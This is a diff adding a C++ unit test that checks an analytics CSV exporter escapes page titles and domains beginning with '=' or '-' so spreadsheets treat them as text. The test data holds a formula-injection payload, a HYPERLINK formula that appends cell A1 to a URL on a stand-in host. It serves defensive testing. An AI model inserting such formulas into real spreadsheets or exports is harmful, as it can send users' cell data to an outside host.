@@ -259,6 +259,23 @@ TEST_F(AnalyticsCsvTest, WritesSectionsInOrderWithQuotedKeys) {
             "domain,docs.example,300\r\n");
 }
 
+TEST_F(AnalyticsCsvTest, PageTitlesAreWrittenAsTextNotFormulas) {
+  device("alpha");
+  active_window("alpha", at(2024, 5, 13, 10), at(2024, 5, 13, 10, 10), "browser",
+                "=HYPERLINK(\"http://example.invalid/?q=\"&A1,\"open\")");
+  page("alpha", at(2024, 5, 13, 10), at(2024, 5, 13, 10, 10), "-dash.example", "x");
+
+  const std::string path = target("day.csv");
+  ASSERT_TRUE(export_analytics_csv(*db_, "day", "2024-05-13", std::nullopt, path, clock_));
+  EXPECT_EQ(slurp(path),
+            "\xEF\xBB\xBF"
+            "section,key,seconds\r\n"
+            "category,未分類,600\r\n"
+            "app,browser,600\r\n"
+            "title,\"'=HYPERLINK(\"\"http://example.invalid/?q=\"\"&A1,\"\"open\"\")\",600\r\n"
+            "domain,'-dash.example,600\r\n");
+}
+
 TEST_F(AnalyticsCsvTest, PathIsCheckedBeforeAnythingElse) {
   struct Case {
     std::string path;
